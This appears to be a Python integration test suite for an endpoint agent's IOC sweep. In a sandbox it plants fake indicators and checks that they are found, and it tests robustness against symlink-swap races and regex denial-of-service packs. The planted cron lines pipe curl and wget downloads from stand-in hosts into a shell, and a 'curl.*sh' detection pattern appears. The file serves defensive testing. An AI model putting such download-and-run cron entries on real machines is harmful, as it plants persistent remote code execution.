"""IOC sweeps of quillmarch-service against the fake backend, started by the "ioc_sweep" action: the pack with its
entity tag cached and sent back (304 sweeps with the cache; an unreachable backend or a damaged cache), planted
indicators each found once (a process by name, a process whose executable was deleted, files in a suspicious
folder, cron lines, a unit file), their files hashed and checked, the reports delivered or queued in the outbox,
ioc_sweep.log; a clean sandbox reports nothing; two sweeps side by side; hostile packs end in bounded time.

/etc and /usr/lib/systemd/system (that is /lib/systemd/system) are overlays inside the sandbox: the real content
stays visible and what a test plants goes to a tmpfs, never to the machine."""

import hashlib
import json
import os
import shutil
import sqlite3
import subprocess
import sys
import threading

sys.path.insert(0, os.path.join(os.path.dirname(os.path.abspath(__file__)), "..", "tools"))
import harness  # noqa: E402
from harness import STATE_DIR, CONFIG, OUTBOX, IOC_DIR  # noqa: E402

SWEEP_LOG = os.path.join(harness.SERVICE_LOG_DIR, "ioc_sweep.log")

DEVICE_ID = "5d6e7f80-1a2b-4c3d-8e9f-0a1b2c3d4e5f"
AGENT_KEY = "ioc-agent-key-3"
ACTIONS = "/api/agent/actions"
PACK = "/api/agent/ioc-pack"
REPORT = "/api/agent/ioc-sweep/report"
HASHES = "/api/agent/intel/check-hashes"
POLL_WAIT = 90
SYSTEMD_LIB = "/usr/lib/systemd/system"

DROP_DIR = "/var/tmp/qm-drop"
BIN_DIR = "/tmp/qm-bin"


def rules(**kw):
    base = {"suspiciousExecDirs": [DROP_DIR, "/var/tmp/qm-missing"], "suspiciousFileNames": ["payload"],
            "suspiciousPathContains": [], "suspiciousCronRegex": ["(", "curl.*sh"],
            "suspiciousSystemdUnitRegex": ["qm-evil-marker"]}
    base.update(kw)
    return base


def pack(version="p1", indicators=None, **kw):
    return {"version": version,
            "processIndicators": [{"kind": "name", "name": "  QMEvilProc ", "severity": "critical", "score": 95}]
            if indicators is None else indicators,
            "rules": rules(**kw)}


def sweep_action(action_id):
    return {"json": {"actions": [{"_id": action_id, "type": "ioc_sweep"}]}}


NO_ACTIONS = {"json": {"actions": []}}


def log_texts():
    """The texts of ioc_sweep.log without their time stamps."""
    try:
        with open(SWEEP_LOG, encoding="utf-8") as f:
            lines = f.read().split("\n")[:-1]
    except FileNotFoundError:
        return []
    for line in lines:
        assert line.startswith("[") and "] " in line, line
    return [line.split("] ", 1)[1] for line in lines]


def sha256_file(path):
    with open(path, "rb") as f:
        return hashlib.sha256(f.read()).hexdigest()


class IocTestCase(harness.SandboxTestCase):
    def setUp(self):
        self.service = harness.require_program(self, "quillmarch-service")
        reset_paths = harness.reset_service_paths
        reset_paths()
        self.addCleanup(reset_paths)
        self.overlay("/etc")
        self.overlay(SYSTEMD_LIB)
        for d in (DROP_DIR, BIN_DIR):
            shutil.rmtree(d, ignore_errors=True)
            self.addCleanup(shutil.rmtree, d, True)

    def overlay(self, target):
        """Lays a writable overlay over target for this test; writes land on the sandbox's /tmp."""
        work = harness.make_temp_dir(self, "qm-overlay-")
        os.makedirs(os.path.join(work, "upper"))
        os.makedirs(os.path.join(work, "work"))
        subprocess.run(["mount", "-t", "overlay", "overlay", "-o",
                        "lowerdir=%s,upperdir=%s/upper,workdir=%s/work" % (target, work, work), target], check=True)
        self.addCleanup(subprocess.run, ["umount", "-l", target])

    def start_backend(self, pack_response, report=None, hashes=None):
        return harness.start_backend(self, {
            "POST /api/register": {"json": {"ok": True}},
            "POST /api/ingest": {"json": {}},
            "GET " + ACTIONS: [sweep_action("s1"), NO_ACTIONS],
            "POST " + ACTIONS + "/*": {"json": {}},
            "GET " + PACK: pack_response,
            "POST " + REPORT: report or {"json": {}},
            "POST " + HASHES: hashes or {"json": {"hits": []}},
        })

    def start_service(self, backend):
        os.makedirs(STATE_DIR, exist_ok=True)
        with open(CONFIG, "w", encoding="utf-8") as f:
            f.write('api_base_url = "http://unused.invalid"\ninterval_seconds = 300\ndevice_id = "%s"\n'
                    'agent_key = "%s"\n' % (DEVICE_ID, AGENT_KEY))
        os.chmod(CONFIG, 0o600)
        return harness.start_process(self, [self.service], env=harness.clean_env({
            "QM_API_BASE_URL": backend.https_url + "/",
            "SSL_CERT_FILE": backend.ca_cert,
            "QM_INTERVAL_SECONDS": "5",
            "QM_AGENT_FAILURE_WAIT_SECS": "3600",
        }))

    def run_sweep(self, backend, action_id, finished_before):
        """Lists one ioc_sweep action and waits until its sweep has ended in the log."""
        backend.set_route("GET " + ACTIONS, [sweep_action(action_id), NO_ACTIONS])
        return self.wait_for_sweeps(finished_before + 1)

    def wait_for_sweeps(self, count):
        def ended():
            texts = log_texts()
            done = [t for t in texts if t == "ioc_sweep: finished" or t.startswith("ioc sweep failed: ")]
            return texts if len(done) >= count else None
        return harness.wait_for(ended, timeout=POLL_WAIT, what="%d sweep(s) in ioc_sweep.log" % count)

    def reports(self, backend):
        return [json.loads(r["body"]) for r in backend.requests("POST", REPORT)]

    def start_program(self, name, args):
        """A copy of sleep under BIN_DIR named `name`, running; returns (process, path)."""
        os.makedirs(BIN_DIR, exist_ok=True)
        path = os.path.join(BIN_DIR, name)
        shutil.copy("/bin/sleep", path)
        proc = subprocess.Popen([path] + args, start_new_session=True)
        self.addCleanup(lambda: (proc.kill(), proc.wait()))
        return proc, path


class PlantedIndicatorsTest(IocTestCase):
    def plant(self):
        evil, evil_path = self.start_program("qmevilproc", ["600"])
        ghost, ghost_path = self.start_program("qm-ghost", ["600"])
        os.unlink(ghost_path)
        os.makedirs(os.path.join(DROP_DIR, "sub"))
        files = {"dropper": 0o755, "payload": 0o644, "readme.txt": 0o644, "sub/stage2": 0o700}
        for name, mode in files.items():
            with open(os.path.join(DROP_DIR, name), "w") as f:
                f.write("content of %s\n" % name)
            os.chmod(os.path.join(DROP_DIR, name), mode)
        os.symlink(os.path.join(DROP_DIR, "dropper"), os.path.join(DROP_DIR, "link"))
        with open("/etc/crontab", "w") as f:
            f.write("# planted\n\nSHELL=/bin/sh\n  */5 * * * * root curl http://x.example/a | sh  \n"
                    "# 0 * * * * root curl y | sh\n")
        os.makedirs("/etc/cron.d", exist_ok=True)
        with open("/etc/cron.d/qm-job", "w") as f:
            f.write("* * * * * root wget -q -O- http://x | bash\n@reboot root curl -s http://z|sh\n")
        with open("/etc/systemd/system/qm-evil.service", "w") as f:
            f.write("[Service]\nExecStart=/bin/true # qm-evil-marker\n")
        return evil, ghost, evil_path

    def test_planted_indicators_are_found_once_and_reported(self):
        evil, ghost, evil_path = self.plant()
        dropper_hash = sha256_file(os.path.join(DROP_DIR, "dropper"))
        backend = self.start_backend({"json": pack(), "etag": '"pack-1"'},
                                     hashes={"json": {"hits": [{"sha256": dropper_hash.upper(), "label": "Dropper",
                                                                "confidence": 91, "source": "backend"}]}})
        proc = self.start_service(backend)
        self.wait_for_sweeps(1)
        self.assertEqual(log_texts(), ["ioc_sweep: starting", "ioc_sweep: pack version=p1", "ioc_sweep: finished"])

        # "completed" went to the backend before the sweep asked for its pack.
        log = harness.read_json_lines(backend.log_path)
        order = [e["path"].partition("?")[0] for e in log]
        self.assertLess(order.index(ACTIONS + "/s1/complete"), order.index(PACK))
        complete = backend.requests("POST", ACTIONS + "/s1/complete")
        self.assertEqual(json.loads(complete[0]["body"]), {"status": "completed"})
        fetch = backend.requests("GET", PACK)[0]
        self.assertEqual(fetch["path"], PACK)
        self.assertEqual(harness.header(fetch, "x-agent-key"), AGENT_KEY)
        self.assertIsNone(harness.header(fetch, "if-none-match"))

        # Pack and tag cached in the compact form the service writes.
        with open(os.path.join(IOC_DIR, "ioc_pack.json"), encoding="utf-8") as f:
            self.assertEqual(f.read(), json.dumps(pack(), separators=(",", ":")))
        with open(os.path.join(IOC_DIR, "ioc_pack.etag"), encoding="utf-8") as f:
            self.assertEqual(f.read(), '"pack-1"')

        started, finished = self.reports(backend)
        self.assertEqual(started["runId"], finished["runId"])
        self.assertEqual((started["status"], started["hits"]), ("started", []))
        self.assertEqual({k: v for k, v in finished.items() if k not in ("runId", "hits")},
                         {"deviceId": DEVICE_ID, "packVersion": "p1", "status": "finished", "progressPct": 100,
                          "stage": "complete", "message": "IOC sweep finished", "error": None})
        hits = [(h["type"], h["path"], h["meta"]["detail"]) for h in finished["hits"]]
        self.assertEqual(len(hits), len(set(hits)), hits)  # each once
        by_type = {}
        for h in finished["hits"]:
            by_type.setdefault(h["type"], []).append(h)
        self.assertEqual(sorted(by_type), ["cron_hit", "deleted_proc_exe", "intel_hit", "process_indicator",
                                           "systemd_hit", "tmp_exec"])

        (indicator,) = by_type["process_indicator"]
        self.assertEqual(indicator, {
            "type": "process_indicator", "value": "Process indicator matched:   QMEvilProc ", "path": evil_path,
            "sha256": None, "meta": {"confidence": None, "detail": "kind=name pid=%d name=qmevilproc" % evil.pid,
                                     "label": "name", "pid": evil.pid, "score": 95, "severity": "critical",
                                     "title": "Process indicator matched:   QMEvilProc "}})
        (deleted,) = by_type["deleted_proc_exe"]
        ghost_exe = os.path.join(BIN_DIR, "qm-ghost") + " (deleted)"
        self.assertEqual((deleted["path"], deleted["meta"]["pid"], deleted["meta"]["detail"]),
                         (ghost_exe, ghost.pid, "pid=%d exe=%s" % (ghost.pid, ghost_exe)))
        tmp = {h["path"]: (h["meta"]["severity"], h["meta"]["score"], h["meta"]["detail"]) for h in by_type["tmp_exec"]}
        expect = {}
        for name, severity in (("dropper", "medium"), ("payload", "high"), ("sub/stage2", "medium")):
            path = os.path.join(DROP_DIR, name)
            expect[path] = (severity, 60 if severity == "high" else 30,
                            "path=%s suspicious_name=%s suspicious_contains=false"
                            % (path, "true" if severity == "high" else "false"))
        self.assertEqual(tmp, expect)
        cron = [(h["path"], h["meta"]["detail"]) for h in by_type["cron_hit"]]
        self.assertEqual(cron, [
            ("/etc/crontab", "line=4 regex=curl.*sh text=*/5 * * * * root curl http://x.example/a | sh"),
            ("/etc/cron.d/qm-job", "line=2 regex=curl.*sh text=@reboot root curl -s http://z|sh"),
        ])
        (unit,) = by_type["systemd_hit"]
        self.assertEqual(unit["meta"]["detail"], "regex=qm-evil-marker unit=/etc/systemd/system/qm-evil.service")
        (intel,) = by_type["intel_hit"]
        self.assertEqual(intel, {
            "type": "intel_hit", "value": "Hash matched known threat Dropper", "path": os.path.join(DROP_DIR, "dropper"),
            "sha256": dropper_hash.upper(),
            "meta": {"confidence": 91, "detail": 'sha256=%s source=Some("backend") sig=None' % dropper_hash.upper(),
                     "label": "Dropper", "pid": None, "score": 91, "severity": "high",
                     "title": "Hash matched known threat Dropper"}})
        self.assertEqual(finished["hits"][-1], intel)  # reputation findings come last

        # Every named regular file hashed once, sorted; the deleted executable is not a file any more.
        (check,) = backend.requests("POST", HASHES)
        named = [evil_path, "/etc/crontab", "/etc/cron.d/qm-job", "/etc/systemd/system/qm-evil.service",
                 os.path.join(DROP_DIR, "dropper"), os.path.join(DROP_DIR, "payload"),
                 os.path.join(DROP_DIR, "sub/stage2")]
        self.assertEqual(json.loads(check["body"]), {"hashes": sorted({sha256_file(p) for p in named})})

        # A second sweep sends the tag back; the 304 sweeps with the cached pack.
        texts = self.run_sweep(backend, "s2", 1)
        second = backend.requests("GET", PACK)[1]
        self.assertEqual(harness.header(second, "if-none-match"), '"pack-1"')
        self.assertEqual(texts[3:], ["ioc_sweep: starting", "ioc_sweep: pack version=p1", "ioc_sweep: finished"])
        later = self.reports(backend)[3]
        self.assertEqual(sorted((h["type"], h["path"]) for h in later["hits"]),
                         sorted((h["type"], h["path"]) for h in finished["hits"]))
        # The sweep itself prints nothing; only the action reporter's lines name it.
        ioc_lines = [line for line in proc.stdout().splitlines() if "ioc" in line]
        self.assertEqual(ioc_lines, ["Action s1 (ioc_sweep) completed OK", "Action s2 (ioc_sweep) completed OK"])
        self.assertNotIn("ioc", proc.stderr())
        self.assertIsNone(proc.returncode)


class CleanAndQueuedTest(IocTestCase):
    def test_clean_sandbox_reports_nothing_and_refused_reports_wait_in_the_outbox(self):
        backend = self.start_backend({"json": pack()}, report={"status": 503, "body": "busy " + AGENT_KEY})
        proc = self.start_service(backend)
        texts = self.wait_for_sweeps(1)
        refused = "ioc-sweep report failed HTTP 503 Service Unavailable (queued): busy ***"
        self.assertEqual(texts, ["ioc_sweep: starting", "ioc_sweep: pack version=p1", refused, refused,
                                 "ioc_sweep: finished"])
        started, finished = self.reports(backend)[:2]
        self.assertEqual(finished["hits"], [])
        self.assertEqual(backend.requests("POST", HASHES), [])  # nothing named a file

        db = sqlite3.connect(OUTBOX)
        self.addCleanup(db.close)
        rows = db.execute("SELECT kind, endpoint, payload, headers FROM outbox WHERE kind = 'ioc_sweep_report' "
                          "ORDER BY id").fetchall()
        self.assertEqual([(k, e) for k, e, _, _ in rows], [("ioc_sweep_report", REPORT)] * 2)
        self.assertEqual([json.loads(p) for _, _, p, _ in rows], [started, finished])
        self.assertEqual(json.loads(rows[0][3]), {"X-Agent-Key": AGENT_KEY})
        self.assertIsNone(proc.returncode)


class SideBySideAndCacheTest(IocTestCase):
    def test_two_sweeps_side_by_side_then_damaged_cache_and_unreachable_backend(self):
        backend = self.start_backend({"json": pack(), "etag": '"t"', "delay": 0.3})
        backend.set_route("GET " + ACTIONS, [{"json": {"actions": [{"_id": "a", "type": "ioc_sweep"},
                                                                   {"_id": "b", "type": "ioc_sweep"}]}}, NO_ACTIONS])
        proc = self.start_service(backend)
        texts = self.wait_for_sweeps(2)
        self.assertEqual(sorted(texts), sorted(["ioc_sweep: starting", "ioc_sweep: pack version=p1",
                                                "ioc_sweep: finished"] * 2))
        harness.wait_for(lambda: len(backend.requests("POST", REPORT)) >= 4, what="four reports")
        runs = {}
        for r in self.reports(backend):
            runs.setdefault(r["runId"], []).append(r["status"])
        self.assertEqual(sorted(runs.values()), [["started", "finished"]] * 2)
        with open(os.path.join(IOC_DIR, "ioc_pack.json"), encoding="utf-8") as f:
            self.assertEqual(json.loads(f.read()), pack())

        # A damaged cache counts as none: the next request is unconditional.
        with open(os.path.join(IOC_DIR, "ioc_pack.json"), "w") as f:
            f.write('{"version":')
        self.run_sweep(backend, "c", 2)
        self.assertIsNone(harness.header(backend.requests("GET", PACK)[-1], "if-none-match"))

        # The backend does not answer: the cached pack serves, with one line.
        backend.set_route("GET " + PACK, {"reset": True})
        texts = self.run_sweep(backend, "d", 3)
        self.assertTrue(texts[-3].startswith("ioc-pack fetch error (using cache): error sending request for url"),
                        texts)
        self.assertEqual(texts[-2:], ["ioc_sweep: pack version=p1", "ioc_sweep: finished"])
        self.assertIsNone(proc.returncode)


class HostilePackTest(IocTestCase):
    def test_hostile_packs_end_in_bounded_time_with_their_errors(self):
        with open("/etc/crontab", "w") as f:
            f.write("a" * (1024 * 1024) + "\n")
        os.mkfifo("/etc/systemd/system/qm-fifo.service")
        os.symlink("qm-loop-b", "/etc/systemd/system/qm-loop-a")
        os.symlink("qm-loop-a", "/etc/systemd/system/qm-loop-b")
        with open(os.path.join(SYSTEMD_LIB, "qm-huge.service"), "w") as f:
            f.write("qm-evil-marker\n")
            f.truncate(100 * 1024 * 1024)
        many = ["^(a*)*b$", "^(x+x+)+y$"] + ["qm-pattern-%d" % i for i in range(10000)]
        # Every record in its array form.
        as_arrays = ["h1", [["name", "nobody-here", "low", 1]],
                     [[], [], [], many, many + ["qm-evil-marker"]]]
        backend = self.start_backend({"json": as_arrays})
        proc = self.start_service(backend)
        texts = self.wait_for_sweeps(1)
        self.assertEqual(texts, ["ioc_sweep: starting", "ioc_sweep: pack version=h1", "ioc_sweep: finished"])
        self.assertEqual(self.reports(backend)[1]["hits"], [])  # the huge unit file is not read

        score = pack("h2", indicators=[{"kind": "k", "name": "n", "severity": "s", "score": 2 ** 31}])
        backend.set_route("GET " + PACK, {"json": score})
        texts = self.run_sweep(backend, "big-score", 1)
        # A refused pack is logged with the reader's own message.
        self.assertEqual(texts[-2:], ["ioc_sweep: starting", "ioc sweep failed: invalid value: integer `2147483648`, "
                                                             "expected i32 at line 1 column 93"])
        backend.set_route("GET " + PACK, {"body": '{"version":"h3","version":"h4","processIndicators":[],"rules":%s}'
                                                  % json.dumps(rules())})
        texts = self.run_sweep(backend, "repeated", 2)
        self.assertEqual(texts[-1], "ioc sweep failed: duplicate field `version` at line 1 column 25")
        # Neither refused pack replaced the cache.
        with open(os.path.join(IOC_DIR, "ioc_pack.json"), encoding="utf-8") as f:
            self.assertEqual(json.loads(f.read())["version"], "h1")
        self.assertEqual(len(self.reports(backend)), 2)
        self.assertIsNone(proc.returncode)


    def test_a_pack_of_patterns_refused_at_their_memory_limit_ends_within_bounded_cpu(self):
        # Each of these takes RE2 a tenth of a second or more to refuse; the pack is refused once the first few
        # have used up the pattern budget, not after minutes.
        backend = self.start_backend({"json": pack("hard", suspiciousCronRegex=["\\pL{1000}"] * 1000)})
        proc = self.start_service(backend)
        texts = self.wait_for_sweeps(1)
        self.assertLess(harness.cpu_seconds(proc.pid), 30)
        self.assertEqual(texts, ["ioc_sweep: starting", "ioc sweep failed: IOC pack refused: its patterns need more "
                                                        "than 67108864 bytes compiled"])
        self.assertEqual(self.reports(backend), [])


class DeepFolderTest(IocTestCase):
    def test_a_deep_folder_chain_costs_the_sweep_little_memory(self):
        # 2,000 nested folders in a suspicious folder (any user can make them under /tmp): the executable at the
        # bottom is found, and a sweep raises the service's peak memory by less than 16 MB.
        os.makedirs(BIN_DIR)
        deep = harness.make_chain(self, BIN_DIR, 2000, "d", "x", mode=0o755)
        backend = self.start_backend({"json": pack(suspiciousExecDirs=[BIN_DIR])})
        proc = self.start_service(backend)
        self.wait_for_sweeps(1)  # the first sweep sets up what every later one reuses
        harness.reset_peak(proc.pid)  # the peak starts again from what the running service holds now
        before = harness.peak_kib(proc.pid)
        self.run_sweep(backend, "s2", 1)
        grown = harness.peak_kib(proc.pid) - before
        finished = [r for r in self.reports(backend) if r["status"] == "finished"]
        self.assertEqual([h["path"] for h in finished[-1]["hits"] if h["type"] == "tmp_exec"], [deep])
        self.assertLess(grown, 16 * 1024, "KiB over the peak before the sweep")
        self.assertIsNone(proc.returncode)


WALKED = "/tmp/qm-walked"
ATTACK = "/tmp/qm-attack"
SECRET_DIR = "/opt/qm-secret"
ATTACKER_UID = 65534
# Swaps two names atomically for ever, as the attacker.
SWAPPER = """
import sys
sys.path.insert(0, %r)
import harness
a, b = sys.argv[1], sys.argv[2]
while True:
    try:
        harness.exchange_paths(a, b)
    except OSError:
        pass
""" % harness.TOOLS_DIR


class SwappedFolderTest(IocTestCase):
    def setUp(self):
        super().setUp()
        for d in (WALKED, ATTACK, SECRET_DIR):
            shutil.rmtree(d, ignore_errors=True)
            self.addCleanup(shutil.rmtree, d, True)

    def test_a_folder_swapped_for_a_link_to_the_root_leads_no_sweep_outside_the_walked_folder(self):
        # Root's executable outside the walked folder, and the user's folder "a" in it: twelve chains deeper than the
        # sweep keeps open (so "a" is closed and opened again during the walk), each with a file at its bottom, and
        # an "opt" folder. The user swaps "a" with a link to "/" all the time, so that "a/opt" would be root's /opt.
        os.makedirs(SECRET_DIR, mode=0o700)
        with open(os.path.join(SECRET_DIR, "secret.bin"), "w") as f:
            f.write("root's own executable\n")
        os.chmod(os.path.join(SECRET_DIR, "secret.bin"), 0o755)
        os.makedirs(os.path.join(WALKED, "a", "opt"))
        for i in range(12):
            chain = os.path.join(WALKED, "a", "s%d" % i, *(["c"] * 12))
            os.makedirs(chain)
            with open(os.path.join(chain, "inner"), "w") as f:
                f.write("user file %d\n" % i)
            os.chmod(os.path.join(chain, "inner"), 0o755)
        os.makedirs(ATTACK)
        os.symlink("/", os.path.join(ATTACK, "link"))
        subprocess.run(["chown", "-R", "-h", "%d:%d" % (ATTACKER_UID, ATTACKER_UID), WALKED, ATTACK], check=True)

        sweeps, rounds = 50, 4
        lists = [{"json": {"actions": [{"_id": "r%d-%d" % (r, i), "type": "ioc_sweep"} for i in range(sweeps)]}}
                 for r in range(rounds)]
        backend = self.start_backend({"json": pack(suspiciousExecDirs=[WALKED], suspiciousFileNames=[])})
        backend.set_route("GET " + ACTIONS, lists + [NO_ACTIONS])
        swapper = subprocess.Popen([sys.executable, "-c", SWAPPER, os.path.join(WALKED, "a"),
                                    os.path.join(ATTACK, "link")],
                                   preexec_fn=lambda: (os.setgid(ATTACKER_UID), os.setuid(ATTACKER_UID)))
        self.addCleanup(lambda: (swapper.kill(), swapper.wait()))
        proc = self.start_service(backend)
        harness.wait_for(lambda: len([t for t in log_texts() if t == "ioc_sweep: finished"]) >= sweeps * rounds,
                         timeout=POLL_WAIT * 4, what="%d sweeps" % (sweeps * rounds))
        swapper.kill()
        harness.wait_for(lambda: len([r for r in self.reports(backend) if r["status"] == "finished"])
                         >= sweeps * rounds, timeout=POLL_WAIT, what="every final report")

        paths = [h["path"] for r in self.reports(backend) for h in r["hits"]]
        self.assertTrue(any(p.endswith("/inner") for p in paths), "the walks found the user's files")
        self.assertEqual([p for p in paths if "qm-secret" in p], [])
        secret_hash = sha256_file(os.path.join(SECRET_DIR, "secret.bin"))
        asked = [h for r in backend.requests("POST", HASHES) for h in json.loads(r["body"])["hashes"]]
        self.assertNotIn(secret_hash, asked)
        self.assertIsNone(proc.returncode)


MOVING = "/tmp/qm-moving"
AWAY = "/tmp/qm-away"


class MovedChainTest(IocTestCase):
    def setUp(self):
        super().setUp()
        for d in (MOVING, AWAY):
            subprocess.run(["rm", "-rf", "--", d])
            self.addCleanup(subprocess.run, ["rm", "-rf", "--", d])

    def test_a_chain_moved_while_the_sweep_walks_it_loses_no_other_finding(self):
        # A suspicious folder whose 15-level chain is moved out the moment the walk enters its 13th folder: every
        # executable outside the chain is still reported and hashed, in each of three sweeps; so is one whose
        # path is more than 4,100 bytes long.
        os.makedirs(AWAY)
        backend = self.start_backend({"json": pack(suspiciousExecDirs=[MOVING], suspiciousFileNames=[])})
        proc = None
        for sweep in range(1, 4):
            os.makedirs(MOVING)
            outside, chain, watched = harness.make_moving_tree(MOVING, "sweep %d" % sweep)
            deep_data = b"deep executable %d\n" % sweep
            deep = harness.make_chain(self, MOVING, 20, "n" * 210, "deep-x", deep_data, mode=0o755)
            self.assertGreater(len(deep), 4100)
            mover = harness.start_mover(self, watched, 1, chain, os.path.join(AWAY, "chain%d" % sweep))
            if proc is None:
                proc = self.start_service(backend)
                self.wait_for_sweeps(1)
            else:
                self.run_sweep(backend, "m%d" % sweep, sweep - 1)
            self.assertEqual(mover.stdout.readline(), "moved\n")
            final = [r for r in self.reports(backend) if r["status"] == "finished"][-1]
            reported = {h["path"] for h in final["hits"] if h["type"] == "tmp_exec"}
            self.assertEqual(sorted(set(outside) - reported), [], "sweep %d" % sweep)
            self.assertIn(deep, reported)
            asked = {h for r in backend.requests("POST", HASHES) for h in json.loads(r["body"])["hashes"]}
            missing = [p for p, data in outside.items() if hashlib.sha256(data).hexdigest() not in asked]
            self.assertEqual(missing, [], "sweep %d" % sweep)
            self.assertIn(hashlib.sha256(deep_data).hexdigest(), asked)
            subprocess.run(["rm", "-rf", "--", MOVING], check=True)
        self.assertIsNone(proc.returncode)


class SwappedLinkTest(IocTestCase):
    def setUp(self):
        super().setUp()
        for d in (WALKED, ATTACK, SECRET_DIR):
            shutil.rmtree(d, ignore_errors=True)
            self.addCleanup(shutil.rmtree, d, True)

    def test_a_link_swapped_one_level_down_never_gets_roots_fifo_opened(self):
        # The user's executable WALKED/u/x, and the user swapping "u" with a link to root's folder all the time,
        # where "x" is root's FIFO: the sweeps report the user's file but never open the FIFO (a writer waiting
        # on it would be let through by any reader).
        os.makedirs(SECRET_DIR, mode=0o700)
        fifo = os.path.join(SECRET_DIR, "x")
        os.mkfifo(fifo, 0o600)
        os.makedirs(os.path.join(WALKED, "u"))
        with open(os.path.join(WALKED, "u", "x"), "w") as f:
            f.write("user executable\n")
        os.chmod(os.path.join(WALKED, "u", "x"), 0o755)
        os.makedirs(ATTACK)
        os.symlink(SECRET_DIR, os.path.join(ATTACK, "link"))
        subprocess.run(["chown", "-R", "-h", "%d:%d" % (ATTACKER_UID, ATTACKER_UID), WALKED, ATTACK], check=True)
        opened = []

        def wait_for_a_reader():
            fd = os.open(fifo, os.O_WRONLY)
            opened.append(True)
            os.close(fd)
        writer = threading.Thread(target=wait_for_a_reader, daemon=True)
        writer.start()

        sweeps, rounds = 30, 2
        lists = [{"json": {"actions": [{"_id": "f%d-%d" % (r, i), "type": "ioc_sweep"} for i in range(sweeps)]}}
                 for r in range(rounds)]
        backend = self.start_backend({"json": pack(suspiciousExecDirs=[WALKED], suspiciousFileNames=[])})
        backend.set_route("GET " + ACTIONS, lists + [NO_ACTIONS])
        swapper = subprocess.Popen([sys.executable, "-c", SWAPPER, os.path.join(WALKED, "u"),
                                    os.path.join(ATTACK, "link")],
                                   preexec_fn=lambda: (os.setgid(ATTACKER_UID), os.setuid(ATTACKER_UID)))
        self.addCleanup(lambda: (swapper.kill(), swapper.wait()))
        proc = self.start_service(backend)
        harness.wait_for(lambda: len([t for t in log_texts() if t == "ioc_sweep: finished"]) >= sweeps * rounds,
                         timeout=POLL_WAIT * 2, what="%d sweeps" % (sweeps * rounds))
        swapper.kill()
        self.assertEqual(opened, [], "root's FIFO was opened")
        # Let the writer go.
        release = os.open(fifo, os.O_RDONLY | os.O_NONBLOCK)
        writer.join(timeout=10)
        os.close(release)
        paths = [h["path"] for r in self.reports(backend) for h in r["hits"]]
        self.assertIn(os.path.join(WALKED, "u", "x"), paths)
        self.assertIsNone(proc.returncode)


if __name__ == "__main__":
    import unittest
    unittest.main()
